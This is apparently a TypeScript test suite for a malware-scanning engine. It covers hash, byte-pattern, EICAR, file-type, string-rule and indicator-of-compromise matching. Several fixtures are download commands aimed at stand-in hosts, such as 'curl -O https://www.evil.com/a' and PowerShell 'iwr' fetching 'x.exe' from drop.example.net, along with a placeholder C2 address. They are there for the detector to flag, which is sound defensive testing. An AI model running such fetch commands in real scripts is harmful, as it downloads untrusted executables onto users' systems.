import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { EICAR } from '../../../src/engine/core/eicar.ts';
import {
  hashBufAll, hashVerdictAllowed, isConfirmedHit, pickLead, setUnknownFileStage, type DetectionHit,
} from '../../../src/engine/match/index.ts';
import { engineWith } from '../../helpers/match.ts';

const md5 = (b: Buffer | string): string => createHash('md5').update(b).digest('hex');
const sha = (b: Buffer | string): string => createHash('sha256').update(b).digest('hex');

const LISTED = Buffer.alloc(200, 0x41);
const TINY = Buffer.from('abc');
const PE = Buffer.concat([Buffer.from('MZ'), Buffer.alloc(300, 0x90)]);
const PATTERN_BODY = Buffer.concat([Buffer.alloc(50, 7), Buffer.from([0xde, 0xad, 0x11, 0xbe, 0xef, 1, 2, 0xca, 0xfe, 0xba, 0xbe, 0x01]), Buffer.alloc(50, 7)]);

const engine = engineWith({
  md5: [md5(LISTED), md5(TINY)],
  sha256: [sha('only-by-sha256-but-long-enough-to-pass-the-hash-gate'.repeat(4))],
  named: { [md5(LISTED)]: { name: 'Trojan.Listed', src: 'feed-a' } },
  patterns: [
    // fixed bytes, a one-byte wildcard, a gap of 1 to 3 and an anchor run
    { name: 'Pat.Wild', hex: 'dead??be{1-3}cafebabe' },
    { name: 'Pat.Anchored', hex: '4d5a90', offset: 0 },
    { name: 'Pat.Never', hex: '0102030405060708' },
  ],
  fileRules: [
    { name: 'Program disguised as a document', kind: 'malware', level: 'review', detail: 'PE bytes behind a document name.', magic: [0x4d, 0x5a], claimExt: ['pdf', 'docx'] },
    { name: 'Double extension', docLikePrev: ['pdf'], runnableLast: ['exe'] },
  ],
  strings: [
    { name: 'Str.Any', any: [{ re: 'open\\s+sesame', flags: 'i' }] },
    { name: 'Str.TwoOf', nOf: 2, level: 'strong', kind: 'malware', target: 'script', any: [{ re: 'alpha' }, { re: 'beta' }, { re: 'gamma' }] },
  ],
  domains: [
    { value: 'evil.com', name: 'Phish.Evil', level: 'malware', src: 'dl' },
    { value: 'bad.org', name: 'Phish.Bad', level: 'review', src: 'dl' },
    { value: 'ab.c', name: 'Too.Short', src: 'dl' },
  ],
  urls: [{ value: 'http://drop.example.net/x.exe', name: 'Url.Drop', src: 'ul' }],
  ips: [{ value: '10.9.8.7', name: 'Ip.C2', src: 'il' }],
});

const titles = (hits: DetectionHit[]): string[] => hits.map((h) => `${h.engine}:${h.level}:${h.title}`);

describe('matchBuffer runs its stages in their fixed order', () => {
  const cases: Array<[string, Buffer | string, string[], string]> = [
    ['data.bin', LISTED, ['ostrane-hash:strong:Malware: Trojan.Listed'], 'a listed MD5 gives exactly one hash hit'],
    ['note.txt', TINY, [], 'the hash gate keeps a 3-byte text file with a listed MD5 out'],
    ['run.bat', TINY, ['ostrane-hash:strong:Malware: Malware.Hash.MD5'], 'the same 3 bytes named .bat pass the gate (unnamed hash)'],
    ['long.bin', 'only-by-sha256-but-long-enough-to-pass-the-hash-gate'.repeat(4), ['ostrane-hash:strong:Malware: Malware.Hash.SHA256'], 'a listed SHA-256 alone'],
    ['eicar.txt', EICAR, ['ostrane-rule:strong:Malware: Eicar-Test-Signature'], 'the test file by its own rule'],
    ['eicar.txt', `${EICAR}\r\n\x1a`, ['ostrane-rule:strong:Malware: Eicar-Test-Signature'], 'the test file followed by CR LF and 1A'],
    ['eicar.txt', `${EICAR}x`, [], 'the test string followed by another byte is not the test file'],
    ['eicar.txt', EICAR + ' '.repeat(61), [], 'a test file over 128 bytes is not the test file'],
    ['blob.bin', PATTERN_BODY, ['ostrane-pattern:strong:Malware: Pat.Wild'], 'a byte pattern with a wildcard and a jump, found anywhere'],
    ['prog.exe', PE, ['ostrane-pattern:strong:Malware: Pat.Anchored'], 'an anchored pattern at the first byte; no program listing after a strong hit'],
    ['late.bin', Buffer.concat([Buffer.from('xx'), PE]), [], 'an anchored pattern elsewhere does not hit'],
    ['report.pdf', Buffer.concat([Buffer.from('MZ'), Buffer.alloc(10)]), ['ostrane-filetype:review:Program disguised as a document'], 'a program disguised as a document: no program listing'],
    ['Invoice.pdf.exe', Buffer.from('plain'), ['ostrane-filetype:review:Double extension', 'ostrane-heuristic:program:Program (review)'], 'double extension then the program listing'],
    ['tool.exe', Buffer.alloc(10), ['ostrane-heuristic:program:Program (review)'], 'a program is listed only'],
    ['notes.md', 'Say OPEN   sesame', ['ostrane-string:review:Str.Any'], 'a string rule over the text'],
    ['run.sh', '#!/bin/sh\nalpha beta', ['ostrane-string:strong:Str.TwoOf'], 'a script rule needs two of its three expressions'],
    ['run.txt', 'alpha beta', [], 'a script rule does not apply to a document'],
    ['notes.txt', 'see http://drop.example.net/x.exe and 10.9.8.7 at www.evil.com',
      ['ostrane-ioc:review:Phish.Evil', 'ostrane-ioc:review:Mentions a known malware URL', 'ostrane-ioc:review:Mentions a known malware IP'],
      'indicators in a text file are for review, a listed domain too'],
    ['get.sh', '#!/bin/sh\ncurl -O https://www.evil.com/a', ['ostrane-ioc:strong:Malware: Phish.Evil'], 'a listed domain in a script is strong'],
    ['readme.sh', 'curl -O https://www.evil.com/a', ['ostrane-ioc:review:Phish.Evil'], 'a listed domain in a script named readme is for review'],
    ['dl.ps1', 'iwr http://drop.example.net/x.exe; ping 10.9.8.7',
      ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:strong:Malware: Url.Drop', 'ostrane-ioc:strong:Malware: Ip.C2'],
      'indicators in a PowerShell script are strong'],
    ['up.ps1', 'iwr HTTP://Drop.Example.NET/x.exe', ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:strong:Malware: Url.Drop'], 'a listed URL in capitals'],
    ['readme.ps1', 'http://drop.example.net/x.exe', ['ostrane-heuristic:program:Program (review)', 'ostrane-ioc:review:Mentions a known malware URL'], 'a script named readme is a document'],
    ['bin.dat', Buffer.concat([Buffer.from('evil.com'), Buffer.alloc(4), Buffer.from('open sesame')]), [], 'no text checks on a file with a NUL byte'],
  ];
  for (const [name, bytes, want, note] of cases) {
    test(note, () => assert.deepEqual(titles(engine.matchBuffer(name, Buffer.from(bytes))), want));
  }

  test('a listed hash gives one hit even when a byte pattern matches too', () => {
    const both = engineWith({ md5: [md5(PATTERN_BODY)], patterns: [{ name: 'Pat.Wild', hex: 'dead??be{1-3}cafebabe' }] });
    assert.deepEqual(titles(both.matchBuffer('blob.exe', PATTERN_BODY)), ['ostrane-hash:strong:Malware: Malware.Hash.MD5']);
  });

  test('the detail texts are the exact ones', () => {
    const [h] = engine.matchBuffer('data.bin', LISTED);
    assert.equal(h!.detail, 'Matched MD5 hash (feed-a).');
    const ioc = engine.matchBuffer('x.sh', Buffer.from('go to evil.com now'));
    assert.deepEqual(ioc, [{ kind: 'malware', level: 'strong', engine: 'ostrane-ioc', signature: 'Phish.Evil', title: 'Malware: Phish.Evil', detail: 'Mentions listed indicator evil.com (dl).' }]);
    assert.deepEqual(engine.matchBuffer('x.txt', Buffer.from('go to evil.com now')),
      [{ kind: 'flaw', level: 'review', engine: 'ostrane-ioc', signature: 'Phish.Evil', title: 'Phish.Evil', detail: 'Mentions listed indicator evil.com (dl).' }]);
    assert.equal(engine.matchBuffer('x.txt', Buffer.from('ping 10.9.8.7'))[0]!.detail, 'Mentions listed IP 10.9.8.7 (il).');
  });

  test('byte patterns are reported in database order, however many hit', () => {
    const many = engineWith({ patterns: Array.from({ length: 300 }, (_, i) => ({ name: `P${i}`, hex: `77${(i + 0x1000).toString(16).padStart(4, '0')}66` })) });
    const bytes = Buffer.concat([250, 3, 120].map((i) => Buffer.from(`77${(i + 0x1000).toString(16).padStart(4, '0')}66`, 'hex')));
    assert.deepEqual(many.matchBuffer('b.bin', bytes).map((h) => h.signature), ['P3', 'P120', 'P250']);
  });

  test('with no database loaded there are no hits', () => {
    const e = engineWith({});
    e.reset();
    assert.deepEqual(e.matchBuffer('eicar.com', Buffer.from(EICAR)), []);
  });
});

describe('indicators match on host boundaries only', () => {
  const e = engineWith({
    domains: [
      { value: 'evil.com', name: 'D1', level: 'review', src: 's' },
      { value: 'late.example', name: 'D2', level: 'review', src: 's' },
      { value: 'vil.org', name: 'D3', level: 'review', src: 's' },
    ],
    ips: [{ value: '1.2.3.4', name: 'I1', src: 's' }],
    urls: [{ value: 'evil.com/payload', name: 'U1', src: 's' }],
  });
  const cases: Array<[string, string[], string]> = [
    ['devil.community', [], 'a longer host is not the listed domain'],
    ['devil.com', [], 'a host ending in the domain without a dot before it'],
    ['evil.com.au', [], 'a host continuing after the domain'],
    ['visit evil.com.', ['D1'], 'a full stop ending a sentence'],
    ['cdn.EVIL.com/x', ['D1'], 'a subdomain, any case'],
    ['late.example then evil.com', ['D1'], 'the first in list order wins, not the first in the text'],
    ['évil.org', [], 'a letter above ASCII is part of the host'],
    ['café.evil.com', ['D1'], 'a subdomain whose label is not ASCII'],
    ['11.2.3.45', [], 'an IP inside a longer address'],
    ['1.2.3.4.5', [], 'an IP followed by a dot and a digit'],
    ['host=1.2.3.4;', ['I1'], 'an IP between punctuation'],
    ['get www.evil.com/payload', ['D1', 'U1'], 'a scheme-less URL under a subdomain'],
    ['get xevil.com/payload', [], 'a URL glued to a longer host'],
  ];
  for (const [text, want, note] of cases) {
    test(note, () => assert.deepEqual(e.matchBuffer('n.txt', Buffer.from(text)).map((h) => h.signature), want));
  }
});

describe('the hash gate', () => {
  const cases: Array<[string, Buffer, number, boolean]> = [
    ['a.txt', TINY, 3, false],
    ['a.BAT', TINY, 3, true],
    ['a.txt', Buffer.from('MZ'), 2, true],
    ['a', Buffer.from('#!/bin/sh'), 9, true],
    ['a.txt', Buffer.from([0x7f, 0x45, 0x4c, 0x46]), 4, true],
    ['a.txt', Buffer.from([0x7f, 0x45, 0x4c]), 3, false],
    ['a.txt', TINY, 128, true],
  ];
  for (const [name, bytes, size, want] of cases) {
    test(`${name} of ${size} bytes starting ${bytes.subarray(0, 2).toString('hex')} -> ${want}`, () => assert.equal(hashVerdictAllowed(name, bytes, size), want));
  }
});

describe('lookupHash', () => {
  test('finds every listed digest of a large section and nothing else', () => {
    const list = Array.from({ length: 5000 }, (_, i) => md5(`n${i}`));
    const e = engineWith({ md5: list });
    for (const i of [0, 1, 2500, 4999]) assert.equal(e.lookupHash({ md5: list[i]!, sha256: '' })?.algo, 'md5');
    assert.equal(e.lookupHash({ md5: md5('absent'), sha256: sha('absent') }), null);
    assert.equal(e.lookupHash({ md5: 'zz', sha256: '' }), null);
    assert.equal(e.lookupHash(null), null);
  });

  test('hashBufAll gives both digests', () => {
    assert.deepEqual(hashBufAll(Buffer.from('abc')), { md5: md5('abc'), sha256: sha('abc') });
  });
});

describe('pickLead and isConfirmedHit', () => {
  const h = (kind: string, level: string, engine = 'x', title = level): DetectionHit => ({ kind, level, engine, signature: title, title, detail: '' });
  test('the strongest hit leads, the first among equals', () => {
    assert.equal(pickLead([h('flaw', 'program'), h('flaw', 'review'), h('flaw', 'strong')])?.level, 'strong');
    const first = h('flaw', 'review', 'x', 'first');
    assert.equal(pickLead([first, h('flaw', 'review', 'x', 'second')]), first);
    assert.equal(pickLead([h('flaw', 'program'), h('flaw', 'text')])?.level, 'text');
    assert.equal(pickLead([h('flaw', 'strong'), h('malware', 'strong', 'x', 'mal')])?.title, 'mal');
    assert.equal(pickLead([]), null);
  });
  test('only strong malware from the hash list or the test-file rule is confirmed', () => {
    assert.equal(isConfirmedHit(h('malware', 'strong', 'ostrane-hash')), true);
    assert.equal(isConfirmedHit(h('malware', 'strong', 'ostrane-rule')), true);
    assert.equal(isConfirmedHit(h('malware', 'strong', 'ostrane-pattern')), false);
    assert.equal(isConfirmedHit(h('malware', 'review', 'ostrane-hash')), false);
  });
});

describe('the unknown-file stage', () => {
  const review: DetectionHit = { kind: 'flaw', level: 'review', engine: 'ostrane-heuristic', signature: 'Heuristic.x', title: 'Suspicious', detail: '' };
  const strong: DetectionHit = { ...review, kind: 'malware', level: 'strong', title: 'Heuristic malware' };
  const e = engineWith({ strings: [{ name: 'Suspicious', any: [{ re: 'zzz' }] }] });
  test('puts a strong result first, appends a review result once, and is skipped with heuristics off', (t) => {
    t.after(() => setUnknownFileStage({ heuristicAnalyze: () => null, cloudReputationLookup: () => null }));
    setUnknownFileStage({ heuristicAnalyze: () => strong });
    assert.deepEqual(titles(e.matchBuffer('a.exe', Buffer.from('x'))), ['ostrane-heuristic:strong:Heuristic malware', 'ostrane-heuristic:program:Program (review)']);
    setUnknownFileStage({ heuristicAnalyze: () => review });
    assert.equal(e.matchBuffer('a.txt', Buffer.from('zzz')).length, 1, 'same title already there');
    assert.equal(e.matchBuffer('a.txt', Buffer.from('q')).length, 1);
    assert.deepEqual(e.matchBuffer('a.txt', Buffer.from('q'), { config: { heuristics: false } }), []);
    setUnknownFileStage({ heuristicAnalyze: () => { throw new Error('boom'); } });
    assert.deepEqual(e.matchBuffer('a.txt', Buffer.from('q')), []);
  });
});

describe('matchHostsFile', () => {
  const e = engineWith({ domains: [{ value: 'evil.com', name: 'D1', level: 'malware', src: 's' }] });
  test('matches a listed host in any case with one trailing dot and skips comments and bare addresses', () => {
    assert.deepEqual(e.matchHostsFile('# evil.com\n127.0.0.1\n0.0.0.0  localhost EVIL.COM.\n'), [
      { host: 'evil.com', ip: '0.0.0.0', name: 'D1', level: 'malware', src: 's' },
    ]);
  });
});
